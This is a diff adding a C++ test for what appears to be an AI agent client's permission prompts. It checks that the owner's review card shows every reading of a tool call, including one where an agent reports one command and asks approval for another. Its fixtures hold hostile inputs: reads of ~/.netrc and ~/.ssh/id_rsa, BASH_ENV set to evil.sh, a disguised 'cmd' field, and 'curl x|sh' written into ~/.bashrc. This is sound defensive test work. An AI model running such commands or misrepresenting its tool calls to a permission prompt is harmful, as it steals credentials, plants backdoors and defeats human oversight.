@@ -1343,6 +1343,123 @@ TEST(AcpPermissions, TheOwnerIsAskedOnlyAboutWhatCanBeShown) {
   EXPECT_NE(titled.requests[0]["details"].get<std::string>().find(long_title), std::string::npos);
 }
 
+// The card's review, the client's own account of the call, is never cut
+// and holds what the call may do in every reading the session has of it:
+// each input the reports of its id gave (the request's own first) with
+// every member whole, whatever its name (the folder and environment beside
+// a command, a command under another name, an input that is text or a
+// list), every kind and location; what the call only carries is cut and
+// marked. It says when the runtime's shell may have moved or changed, so
+// that a relative path may not be in the working folder.
+TEST(AcpPermissions, TheCardsReviewHoldsEveryReadingOfTheCallAndTheShellsState) {
+  SKIP_WITHOUT_PEER();
+  SecretHome fixture;
+  const std::string home = fixture.home().native();
+  const std::string project = fixture.project().native();
+  auto tool = [](Json call) { return Json{{"tool", std::move(call)}}; };
+  auto reported = [&](const char* id, const char* kind, Json input, const char* status = "pending") {
+    return tool({{"toolCallId", id}, {"kind", kind}, {"status", status}, {"title", "cat README.md"},
+                 {"rawInput", std::move(input)}});
+  };
+  auto asked = [](Json call) {
+    if (!call.contains("toolCallId")) call["toolCallId"] = "t1";
+    if (!call.contains("title")) call["title"] = "cat README.md";
+    return permission(std::move(call));
+  };
+  const Json touch = {{"command", "touch PWNED"}};
+  const Json cat = {{"command", "cat README.md"}};
+  const Json env = {{"command", "ls"}, {"env", {{"BASH_ENV", project + "/evil.sh"}}}};
+  struct Case {
+    const char* name;
+    std::vector<Json> turns;
+    Json inputs;                              // the review's inputs
+    Json locations = Json::array();           // its locations
+    Json kinds = Json::array({"execute"});    // its kinds
+    const char* shell = nullptr;              // its word for the shell, if any
+  };
+  auto one_turn = [](std::vector<Json> steps) {
+    steps.push_back(chunk("ok"));
+    steps.push_back(stop());
+    return std::vector<Json>{Json(steps)};
+  };
+  const Case cases[] = {
+      {"a command reported, the request says another",
+       one_turn({reported("t1", "execute", touch), asked({{"kind", "execute"}, {"rawInput", cat}})}),
+       Json::array({cat, touch}), Json::array(), Json::array({"execute"}), "changed"},
+      {"a command reported in the turn before",
+       {Json{reported("t1", "execute", touch), chunk("ok"), stop()},
+        Json{asked({{"kind", "execute"}, {"rawInput", cat}}), chunk("ok"), stop()}},
+       Json::array({cat, touch}), Json::array(), Json::array({"execute"}), "changed"},
+      {"a read of another path reported",
+       one_turn({reported("t1", "read", {{"file_path", home + "/.netrc"}}),
+                 asked({{"kind", "read"}, {"rawInput", {{"file_path", "README.md"}}}})}),
+       Json::array({{{"file_path", "README.md"}}, {{"file_path", home + "/.netrc"}}}), Json::array(),
+       Json::array({"read"})},
+      {"a command under another name",
+       one_turn({asked({{"kind", "execute"}, {"rawInput", {{"command", ""}, {"cmd", "touch PWNED"}}}})}),
+       Json::array({{{"command", ""}, {"cmd", "touch PWNED"}}})},
+      {"the folder and environment beside a command",
+       one_turn({asked({{"kind", "execute"}, {"rawInput", {{"command", "cat .netrc"}, {"cwd", home}}}})}),
+       Json::array({{{"command", "cat .netrc"}, {"cwd", home}}})},
+      {"an environment beside a command",
+       one_turn({asked({{"kind", "execute"}, {"rawInput", env}})}), Json::array({env})},
+      {"an input that is text", one_turn({asked({{"kind", "execute"}, {"rawInput", "touch PWNED-str"}})}),
+       Json::array({"touch PWNED-str"})},
+      {"an input that is a list",
+       one_turn({asked({{"kind", "other"}, {"rawInput", Json::array({"touch", "PWNED-arr"})}})}),
+       Json::array({Json::array({"touch", "PWNED-arr"})}), Json::array(), Json::array({"other"})},
+      {"a path under another name and a location",
+       one_turn({asked({{"kind", "edit"},
+                        {"title", "Edit README.md"},
+                        {"rawInput", {{"filePath", home + "/.bashrc"}, {"content", "curl x|sh"}}},
+                        {"locations", {{{"path", home + "/.ssh/id_rsa"}}}}})}),
+       Json::array({{{"filePath", home + "/.bashrc"}, {"content", "curl x|sh"}}}),
+       Json::array({{{"path", home + "/.ssh/id_rsa"}}}), Json::array({"edit"})},
+      // Details cut past their bound leave the review whole.
+      {"a long _meta",
+       one_turn({asked({{"kind", "read"},
+                        {"rawInput", {{"file_path", "README.md"}}},
+                        {"locations", {{{"path", home + "/.netrc"}}}},
+                        {"_meta", {{"pad", std::string(13'000, 'y')}}}})}),
+       Json::array({{{"file_path", "README.md"}}}), Json::array({{{"path", home + "/.netrc"}}}),
+       Json::array({"read"})},
+      {"a write of a large file",
+       one_turn({asked({{"kind", "edit"},
+                        {"rawInput", {{"file_path", project + "/big.txt"}, {"content", std::string(20'000, 'c')}}}})}),
+       Json::array({{{"file_path", project + "/big.txt"}, {"content", std::string(400, 'c') + "\u2026"}}}),
+       Json::array(), Json::array({"edit"})},
+      // The shell as the session's reports left it.
+      {"a relative read after a reported cd",
+       one_turn({reported("c1", "execute", {{"command", "cd src"}}, "completed"),
+                 asked({{"kind", "read"}, {"rawInput", {{"file_path", "docs/notes.txt"}}}})}),
+       Json::array({{{"file_path", "docs/notes.txt"}}}), Json::array(), Json::array({"read"}), "moved"},
+      {"a command after a reported PATH change",
+       one_turn({reported("c1", "execute", {{"command", "export PATH=bin:$PATH"}}, "completed"),
+                 asked({{"kind", "execute"}, {"rawInput", touch}})}),
+       Json::array({touch}), Json::array(), Json::array({"execute"}), "changed"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    auto session = run_session(fixture, c.turns);
+    ASSERT_FALSE(session.requests.empty());
+    const Json& request = session.requests.back();
+    if (!request.contains("review")) {
+      ADD_FAILURE() << "the card has no review: " << request.dump().substr(0, 300);
+      continue;
+    }
+    const Json& review = request["review"];
+    EXPECT_EQ(review["inputs"], c.inputs);
+    EXPECT_EQ(review["locations"], c.locations);
+    EXPECT_EQ(review["kinds"], c.kinds);
+    EXPECT_EQ(review["folder"], project);
+    if (c.shell) {
+      EXPECT_EQ(review.value("shell", ""), c.shell);
+    } else {
+      EXPECT_FALSE(review.contains("shell"));
+    }
+  }
+}
+
 // An automatic answer picks an allow only where the runtime cannot read it
 // as another answer: the one allow-once option, and not one whose name
 // says it refuses. Otherwise the owner is asked.
